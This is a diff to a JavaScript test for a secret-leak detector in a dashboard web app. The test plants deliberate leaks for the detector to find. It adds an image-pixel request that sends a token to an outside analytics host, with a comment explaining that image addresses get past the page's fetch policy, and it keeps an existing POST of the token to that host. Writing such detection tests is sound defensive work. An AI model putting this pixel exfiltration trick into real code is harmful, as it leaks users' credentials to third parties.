@@ -38,7 +38,13 @@ test('the secret watch finds a secret in each place it may not be, and passes th
       // The export's own token is allowed in its query; any other query is not.
       await fetch(`${origin}/api/v1/dashboard/exporttransactions?token=${token}&start_date=2026-01-01&end_date=2026-01-31`).catch(() => {});
       await fetch(`${origin}/api/v1/dashboard/dashboarddata?pwd=${encodeURIComponent(password)}`).catch(() => {});
+      // The page's policy refuses a fetch to another host; a picture's address still goes out.
       await fetch('https://analytics.example.com/collect', { method: 'POST', body: token }).catch(() => {});
+      await new Promise((resolve) => {
+        const pixel = new Image();
+        pixel.onload = pixel.onerror = resolve;
+        pixel.src = `https://analytics.example.com/pixel?t=${token}`;
+      });
       // The secure store keeps memory only: a copy under its old prefix is a leak as well.
       sessionStorage.setItem('quorla.secure.__qhm__lpw', password);
       // A route's parameters never reach the page's address.
@@ -65,7 +71,7 @@ test('the secret watch finds a secret in each place it may not be, and passes th
       'IndexedDB write replies: token',
       'IndexedDB: token',
       'request address /api/v1/dashboard/dashboarddata: password',
-      'request to https://analytics.example.com (body): token',
+      'request to https://analytics.example.com: token',
     ].sort(),
   );
   // The masked context names the kind, never the secret itself.
